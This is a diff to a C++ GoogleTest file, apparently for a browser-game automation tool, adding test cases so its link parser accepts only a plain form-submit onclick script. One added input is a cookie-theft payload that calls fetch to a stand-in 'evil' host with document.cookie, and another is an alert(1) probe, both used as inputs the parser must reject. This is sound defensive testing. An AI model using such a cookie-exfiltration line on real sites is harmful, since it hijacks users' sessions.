@@ -95,8 +95,19 @@ TEST(RegularMode, ChoosingPageEdgeCases)
         {"attack line exactly two below", {"<A>Бармалей</A>", "<SPAN>12</SPAN>", attackLine}, {kHitTerrorist}, 3, 2},
         {"one line below <A>", {"<DIV>x</DIV>", "<A>Бармалей</A>", attackLine}, {}, 2, 2},
         {"<A> is the last line", {"<DIV>x</DIV>", "<A>Бармалей</A>"}, {}, 2, 2},
+        // Page text runs only as the game's plain form submission: anything
+        // else is no target, and nothing runs.
         {"script without closing", {"<A>Бармалей</A>", "", "<A onclick=document.getElementById('x').submit()>"},
-         {"javascript: "}, 3, 2},
+         {}, 2, 2},
+        {"no marker two below: the line's start would be cut", {"<A>Бармалей</A>", "", "<A onclick=\"alert(1);\">"},
+         {}, 2, 2},
+        {"a script of a player's own after the call",
+         {"<A>Бармалей</A>", "", "<A onclick=\"document.getElementById('x').submit();fetch('//evil/'+document.cookie);\">"},
+         {}, 2, 2},
+        {"an id that is no plain name", {"<A>Бармалей</A>", "", "<A onclick=\"document.getElementById('x'+y).submit();\">"},
+         {}, 2, 2},
+        {"a dash in the id is the game's own", {"<A>Бармалей</A>", "", "<A onclick=\"document.getElementById('hit-5').submit();\">"},
+         {"javascript: document.getElementById('hit-5').submit();"}, 3, 2},
     };
     for (const Case& c : cases) {
         SCOPED_TRACE(c.name);
